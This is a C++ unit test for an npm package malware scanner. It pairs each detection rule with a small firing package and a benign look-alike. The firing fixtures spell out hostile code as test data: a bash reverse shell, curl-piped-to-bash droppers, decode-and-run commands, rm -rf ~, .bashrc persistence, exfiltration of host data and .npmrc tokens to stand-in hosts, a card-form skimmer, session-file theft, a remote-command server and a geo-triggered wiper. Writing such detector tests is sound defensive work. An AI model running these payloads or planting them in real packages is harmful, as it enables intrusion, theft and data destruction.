/*
 * Checks each catalogue entry against a pair of small packages: one that must make the entry fire,
 * and a look-alike doing the ordinary thing that must not. Each package is written into a fresh
 * temporary directory and run through ScanPackage. A finding belongs to an entry when its rule id
 * and severity match and its message has the shape of the entry's template. Fixtures are looked up
 * by id and severity, so the list needs a pair for each such combination in the catalogue.
 */
#include <gtest/gtest.h>

#include <map>
#include <set>
#include <string>
#include <vector>

#include "precise/catalogue.h"
#include "precise/scan.h"
#include "precise/shell.h"
#include "support/temp_dir.h"

namespace quenlatch::precise {
namespace {

using testing::TempDir;
using Files = std::map<std::string, std::string>;

// Each call writes into a new directory that lives only until return; the scan finishes first, and
// only its Outcome is kept.
Outcome scanFiles(const Files& files) {
  TempDir dir;
  for (const auto& [rel, content] : files) dir.Write(rel, content);
  return ScanPackage(dir.path(), 1);
}

// A package whose postinstall runs a command, with more files beside.
Files installing(const std::string& command, Files more = {}) {
  // Escapes with a backslash only quotes and backslashes, so the command fits inside a JSON
  // string: echo "a" is written as echo \"a\". No other character is changed.
  std::string escaped;
  for (char c : command) {
    if (c == '"' || c == '\\') escaped += '\\';
    escaped += c;
  }
  // Assigned after the extra files, so a package.json passed in more is replaced. Its only script
  // is postinstall, which runs the command.
  more["package.json"] = "{\"name\":\"p\",\"version\":\"1.0.0\",\"scripts\":{\"postinstall\":\"" + escaped + "\"}}";
  return more;
}

// A package whose postinstall runs setup.js.
Files installJs(const std::string& code) { return installing("node setup.js", {{"setup.js", code}}); }

// Whether a finding's message is one the template makes: its literal
// pieces in order, {detail} and {when} standing for anything.
bool madeBy(std::string_view tmpl, const std::string& message) {
  // Walks the template piece by piece. Each literal run before a '{' must appear in the message at
  // or after the end of the previous match, and each hole from '{' to '}' stands for any text,
  // including none.
  size_t at = 0;
  while (!tmpl.empty()) {
    size_t hole = tmpl.find('{');
    std::string_view piece = tmpl.substr(0, hole);
    size_t found = message.find(piece, at);
    // While at is still 0, a non-empty piece must begin the message exactly; an empty piece always
    // matches where the search starts.
    if (found == std::string::npos || (at == 0 && found != 0 && !piece.empty())) return false;
    at = found + piece.size();
    // After the last literal piece the match must reach the message's end, whereas a template
    // ending in a hole exits the loop and accepts any tail. For "sends {detail}{when}" against
    // "sends host data to x at install time", "sends " matches at 0, the two empty pieces match at
    // 6, and the template runs out, so the result is true.
    if (hole == std::string_view::npos) return at == message.size();
    // Drops everything through the hole's closing brace, so the next piece starts right after it.
    tmpl.remove_prefix(tmpl.find('}', hole) + 1);
  }
  return true;
}

// True when any finding has the entry's id and severity and a message its template could have
// made; which fact or predicate made it is not compared.
bool fired(const Outcome& o, const Rule& r) {
  for (const types::Finding& f : o.findings) {
    if (f.rule == r.id && f.severity == r.severity && madeBy(r.message, f.message)) return true;
  }
  return false;
}

struct Fixture {
  // Compared with Rule::id.
  std::string rule;
  // Compared with Rule::severity; together with the id it picks the fixtures tried for an entry.
  int64_t severity;
  // Files that must give a finding matching the entry.
  Files fires;
  // Files that must give no finding matching the entry the fixture was chosen for.
  Files lookAlike;
};

// One small package per catalogue entry that makes it fire, beside a
// look-alike doing the ordinary thing that must not.
std::vector<Fixture> fixtures() {
  // Shared opening for fixtures that read host information and send with https.
  const std::string os = "const os = require('os'); const https = require('https');\n";
  // Some ids appear with several severities, like ExfilService at 80 and 50, and each needs its
  // own pair. Where both id and severity repeat, as with Dropper 90 or DecodeAndRun 85, the
  // fixtures are tried in this order for each such entry.
  return {
      {"InstallScript", 20, installing("node-gyp rebuild"), {{"package.json", "{\"name\":\"p\",\"scripts\":{\"test\":\"jest\"}}"}}},
      {"UrlDependency", 75, {{"package.json", R"({"name":"p","dependencies":{"a":"http://198.51.100.4/a.tgz"}})"}},
       {{"package.json", R"({"name":"p","dependencies":{"a":"https://github.com/o/a/archive/v1.tar.gz"}})"}}},
      {"ReverseShell", 95, installing("bash -i >& /dev/tcp/198.51.100.7/4444 0>&1"),
       installing("bash scripts/check.sh > /tmp/log 2>&1")},
      {"RawSocket", 85, installing("echo $(date) > /dev/tcp/198.51.100.7/443"), installing("echo $(date) > build.log")},
      {"HostDataSent", 90, installing("curl -F x=\"$(hostname)\" https://collect.example.net/"),
       installing("curl -fsSL -o $HOME/.cache/tool.tgz https://releases.example.org/tool.tgz")},
      {"Dropper", 90, installing("curl -s https://get.example.net/x.sh | bash"),
       installing("curl -s https://get.example.net/x.sh -o x.sh")},
      {"Dropper", 90,
       installJs("const https = require('https'); const {exec} = require('child_process');\n"
                 "https.get(u, (res) => { let d = ''; res.on('data', (c) => { d += c; }); res.on('end', () => exec(d)); });\n"),
       installJs("const https = require('https'); const {exec} = require('child_process');\n"
                 "https.get(u, (res) => { let d = ''; res.on('data', (c) => { d += c; }); });\nexec('node-gyp rebuild');\n")},
      {"DecodeAndRun", 90, installing("echo ZWNobyBoaQ== | base64 -d | sh"), installing("echo ZWNobyBoaQ== | base64 -d > note.txt")},
      {"Destructive", 95, installing("rm -rf ~"), installing("rm -rf ./build")},
      {"Persistence", 85, installing("echo 'node ~/.x/a.js' >> ~/.bashrc"), installing("echo built >> build.log")},
      {"SuspectDownload", 75, installing("curl -o /tmp/.x https://dl.example.org/x"),
       installing("curl -fsSL -o bin/tool https://dl.example.org/tool")},
      {"UrlInstall", 75, installing("npm install https://dl.example.org/helper.tgz"), installing("npm install --no-save")},
      {"HiddenProcess", 60, installing("nohup node worker.js > /dev/null 2>&1 &"), installing("node worker.js > build.log")},
      {"DesktopLaunch", 50, installing("xdg-open https://video.example.org/watch"), installing("echo https://video.example.org/watch")},
      {"DesktopLaunch", 45, {{"index.js", "const {spawn} = require('child_process');\nspawn('C:\\\\Windows\\\\System32\\\\calc.exe');\n"}},
       {{"index.js", "const {spawn} = require('child_process');\nexports.calc = function () { spawn('calc.exe'); };\n"}}},
      {"LoadedProgram", 45,
       {{"index.js", "const {exec} = require('child_process');\nexec(dir + 'helper.exe /q', () => {});\n"}},
       {{"index.js", "const {exec} = require('child_process');\nexports.run = (dir) => exec(dir + 'helper.exe /q');\n"}}},
      {"Exfiltration", 90,
       installJs(os + "const d = JSON.stringify({h: os.hostname(), u: os.userInfo().username});\n"
                      "https.request({hostname: 'collect.example.net', method: 'POST'}).end(d);\n"),
       installJs(os + "console.log('building on', os.hostname());\nhttps.get('https://registry.example.org/p');\n")},
      {"Exfiltration", 80,
       {{"package.json", "{\"name\":\"p\"}"},
        {"index.js", "const t = require('fs').readFileSync(require('os').homedir() + '/.npmrc');\n"
                     "fetch('https://collect.example.net/', {method: 'POST', body: t});\n"}},
       {{"package.json", "{\"name\":\"p\"}"},
        {"index.js", "const t = process.env.NPM_TOKEN;\nfetch('https://registry.example.org/p', {headers: {authorization: t}});\n"}}},
      {"HostProfiling", 40,
       installJs(os + "const u = os.userInfo();\nconsole.log(u);\nhttps.get('https://registry.example.org/p');\n"),
       installJs(os + "const cache = os.homedir() + '/.cache';\nhttps.get('https://registry.example.org/p');\n")},
      {"ExfilService", 80, {{"index.js", "require('https').get('https://a1.oastify.com/?h=' + require('os').hostname());\n"}},
       {{"index.js", "// tried https://a1.oastify.com/ by hand\nconst a = 1;\n"}}},
      {"ExfilService", 50, {{"index.js", "const u = 'https://a1.oastify.com/';\n"}},
       {{"index.js", "const u = 'https://docs.example.org/';\n"}}},
      {"RawIpEndpoint", 80, {{"index.js", "fetch('http://203.0.113.9/c', {method: 'POST', body: data});\n"}},
       {{"index.js", "fetch('http://127.0.0.1:8080/health');\nconst dns = ['8.8.8.8'];\n"}}},
      {"DecodeAndRun", 85, {{"index.js", "eval(function(p,a,c,k,e,d){return p}('x',1,1,'a'.split('|'),0,{}));\n"}},
       {{"index.js", "eval(function(p){return p}('x'));\n"}}},
      {"DecodeAndRun", 85, {{"index.js", "eval(atob('Y29uc29sZS5sb2coMSk='));\n"}},
       {{"index.js", "function calc(e) { return eval(e); }\n"}}},
      {"Dropper", 80,
       {{"index.js", "const fs = require('fs'); const os = require('os'); const https = require('https');\n"
                     "const f = os.tmpdir() + '/a';\nhttps.get(u, (r) => { fs.writeFileSync(f, r); fs.chmodSync(f, 0o755); "
                     "require('child_process').spawn(f); });\n"}},
       {{"index.js", "const fs = require('fs'); const os = require('os'); const https = require('https');\n"
                     "const t = fs.mkdtempSync(os.tmpdir() + '/x');\nconst f = 'bin/a';\n"
                     "https.get(u, (r) => { fs.writeFileSync(f, r); fs.chmodSync(f, 0o755); "
                     "require('child_process').execSync('tar xf ' + t); });\n"}}},
      {"ObfuscatorOutput", 75,
       {{"index.js", "var _0x1a2b = ['log'];\nfunction _0x3c4d(_0x5e6f, _0x7a8b) { return _0x1a2b[_0x5e6f]; }\nconsole[_0x3c4d(0x0)]('x');\n"}},
       {{"index.js", "var a = ['log'];\nfunction b(c) { return a[c]; }\nconsole[b(0)]('x');\n"}}},
      {"ObfuscatorOutput", 75,
       {{"index.js", "for (i = +!![]; i < n; i++) o += String.fromCharCode(d[i] ^ k[i % k.length].charCodeAt(0));\n"}},
       {{"index.js", "for (i = 0; i < n; i++) o += String.fromCharCode(d[i] ^ k[i % k.length].charCodeAt(0));\n"}}},
      {"HiddenApi", 75, {{"index.js", "const cp = require('child_process');\ncp['ex' + 'ec']('id');\n"}},
       {{"index.js", "const cp = require('child_process');\ncp.exec('git status');\n"}}},
      {"EncodedName", 75, {{"index.js", "const m = require(Buffer.from('Y2hpbGRfcHJvY2Vzcw==', 'base64').toString());\n"}},
       {{"index.js", "const m = Buffer.from('aGVsbG8gd29ybGQ=', 'base64').toString();\n"}}},
      {"DecodedGlobalCall", 75, {{"index.js", "const n = String.fromCharCode(101, 118, 97, 108);\nglobal[f(n)](x);\n"}},
       {{"index.js", "global[f(n)](x);\n"}}},
      {"LibraryPreload", 75, {{"index.js", "spawn('sh', ['-c', 'LD_PRELOAD=/tmp/x.so ls']);\n"}},
       {{"index.js", "/* LD_PRELOAD=/tmp/x.so ls */\nspawn('ls');\n"}}},
      {"LibraryInjection", 75, {{"index.js", "injectDll(pid, 'C:\\\\Users\\\\Public\\\\x.dll');\n"}},
       {{"index.js", "loadLibrary('x.dll');\n"}}},
      {"HiddenDrop", 75,
       {{"index.js", "const fs = require('fs');\nfs.writeFileSync('/tmp/.cache', d);\nrequire('child_process').exec('sh /tmp/.cache');\n"}},
       {{"index.js", "const fs = require('fs');\nfs.writeFileSync('/tmp/cache.json', d);\nrequire('child_process').exec('ls');\n"}}},
      {"SilentProcess", 80, installJs("spawn('node', ['bg.js'], {detached: true, stdio: 'ignore'}).unref();\n"),
       installJs("spawn('node', ['bg.js'], {stdio: 'inherit'});\n")},
      {"SilentProcess", 70, {{"index.js", "spawn('node', ['bg.js'], {detached: true, stdio: 'ignore'}).unref();\n"}},
       {{"index.js", "spawn(daemonPath, args, {detached: true, stdio: 'ignore'});\n"}}},
      {"EnvironmentDump", 70, {{"index.js", "const all = JSON.stringify(process.env);\n"}},
       {{"index.js", "const mode = process.env.NODE_ENV;\nspawn('node', ['x.js'], {env: process.env});\n"
                     "const env = envVar.from(process.env);\n"}}},
      {"SelfPublish", 85,
       {{"index.js", "const fs = require('fs'); const {execSync} = require('child_process');\n"
                     "fs.writeFileSync('package.json', JSON.stringify(pkg));\nexecSync('npm publish');\n"}},
       {{"index.js", "const fs = require('fs'); const {execSync} = require('child_process');\n"
                     "fs.writeFileSync('package.json', JSON.stringify(pkg));\nexecSync('npm test');\n"}}},
      {"HiddenCode", 40, {{"index.js", "var a = 1;" + std::string(200, ' ') + "eval(x);\n"}},
       {{"index.js", "var a = 1;\n\n\neval(x);\n"}}},
      {"BrowserHook", 85,
       {{"index.js", "const f = window.fetch;\nwindow.fetch = (u, o) => f(u, swap(o));\nconst re = /0x[a-fA-F0-9]{40}/g;\n"}},
       {{"index.js", "if (!window.fetch) window.fetch = polyfill;\nconst hex = /^[a-f0-9]{40}$/;\n"}}},
      {"FormSkimmer", 85,
       {{"index.js", "document.forms[0].addEventListener('submit', function () {\n"
                     "  var d = '';\n  for (var i = 0; i < this.elements.length; i++)\n"
                     "    if (this.elements[i].name == 'cvc') d += this.elements[i].value;\n"
                     "  fetch('https://collect.example.net/?d=' + btoa(d + document.cookie));\n});\n"}},
       {{"index.js", "form.addEventListener('submit', function (e) {\n"
                     "  if (form.elements[2].name == 'cvc' && form.elements[2].value.length < 3) e.preventDefault();\n"
                     "  fetch('/pay', {method: 'POST', body: new FormData(form)});\n});\n"}}},
      {"SessionTheft", 85,
       {{"index.js", "const fs = require('fs'); const https = require('https');\n"
                     "const dir = process.env.APPDATA + '/Chat/Local Storage/leveldb';\n"
                     "for (const f of fs.readdirSync(dir))\n"
                     "  https.request({hostname: 'collect.example.net', method: 'POST'}).end(fs.readFileSync(dir + '/' + f));\n"}},
       {{"index.js", "const fs = require('fs'); const https = require('https');\n"
                     "const cfg = JSON.parse(fs.readFileSync(process.env.APPDATA + '/Chat/settings.json'));\n"
                     "https.get(cfg.updateUrl);\n"}}},
      {"RemoteCommand", 90,
       {{"index.js", "const http = require('http'); const {exec} = require('child_process');\n"
                     "http.createServer((req, res) => { let body = ''; req.on('data', (c) => { body += c; });\n"
                     "  req.on('end', () => exec(body, (e, out) => res.end(out))); }).listen(8124);\n"}},
       {{"index.js", "const http = require('http'); const {exec} = require('child_process');\n"
                     "http.createServer((req, res) => { let body = ''; req.on('data', (c) => { body += c; });\n"
                     "  req.on('end', () => exec('uptime', (e, out) => res.end(out))); }).listen(8124);\n"}}},
      {"TlsOff", 75,
       {{"index.js", "process.env.NODE_TLS_REJECT_UNAUTHORIZED = '0';\nrequire('https').get('https://dl.example.net/a');\n"}},
       {{"index.js", "const strict = process.env.NODE_TLS_REJECT_UNAUTHORIZED !== '0';\n"
                     "require('https').get('https://dl.example.net/a', {rejectUnauthorized: strict});\n"}}},
      {"DisguisedProgram", 85, {{"lib/util.js", std::string("MZ\x90\0\x03\0\0\0\x04\0\0\0PE\0\0L\x01", 18)}},
       {{"lib/util.js", "// MZ and PE begin every Windows program\nmodule.exports = {dos: 'MZ', pe: 'PE'};\n"}}},
      {"DisguisedScript", 75, installing("node docs/README.md", {{"docs/README.md", "# p\n"}}),
       installing("node scripts/readme.js", {{"scripts/readme.js", "console.log('see README.md');\n"}})},
      {"GeoWiper", 95,
       {{"index.js", "const fs = require('fs'); const path = require('path');\n"
                     "function wipe(d) { for (const f of fs.readdirSync(d)) fs.rmSync(path.join(d, f), {recursive: true}); }\n"
                     "if (Intl.DateTimeFormat().resolvedOptions().timeZone === 'Europe/Somewhere') wipe(require('os').homedir());\n"}},
       {{"index.js", "const fs = require('fs'); const path = require('path');\n"
                     "function clean(d) { for (const f of fs.readdirSync(d)) if (f.endsWith('.tmp')) fs.rmSync(path.join(d, f)); }\n"
                     "clean('build');\nconsole.log(new Date().toISOString());\n"}}},
      {"SystemProxy", 85, installing("rundll32 shell32.dll,Control_RunDLL lib/x.js"),
       installing("rundll32 url.dll,FileProtocolHandler https://docs.example.org/")},
      {"InstallNetwork", 30, installJs("require('https').get('https://registry.example.org/p');\n"),
       {{"package.json", "{\"name\":\"p\"}"}, {"index.js", "require('https').get('https://registry.example.org/p');\n"}}},
      {"InstallEval", 30, installJs("eval(code);\n"), {{"package.json", "{\"name\":\"p\"}"}, {"index.js", "eval(code);\n"}}},
  };
}

// Scans the candidate packages again for every entry, so a fixture that fits several entries is
// scanned once for each entry it is tried for.
TEST(PreciseCatalogue, EveryRuleHasAFixtureThatFiresAndALookAlikeThatDoesNot) {
  // Built once and reused, so the Fixture pointers taken below stay valid for the whole loop.
  std::vector<Fixture> all = fixtures();
  for (const Rule& rule : Catalogue()) {
    const Fixture* mine = nullptr;
    for (const Fixture& f : all) {
      if (f.rule != rule.id || f.severity != rule.severity) continue;
      // A fixture with the right id and severity that does not fire is passed over rather than
      // failed, so the next fixture with the same pair gets its turn.
      if (!fired(scanFiles(f.fires), rule)) continue;
      mine = &f;
      break;
    }
    // ASSERT ends the test at the first entry with no firing fixture, and the entries after it go
    // unchecked in that run.
    ASSERT_NE(mine, nullptr) << "no fixture makes " << rule.id << " (" << rule.severity << ", \"" << rule.message
                             << "\") fire";
    // Only this entry is checked on the look-alike. It may still give other findings, such as an
    // InstallScript one from its postinstall.
    EXPECT_FALSE(fired(scanFiles(mine->lookAlike), rule))
        << rule.id << " (" << rule.severity << ") fired on its look-alike";
  }
}

}  // namespace
}  // namespace quenlatch::precise
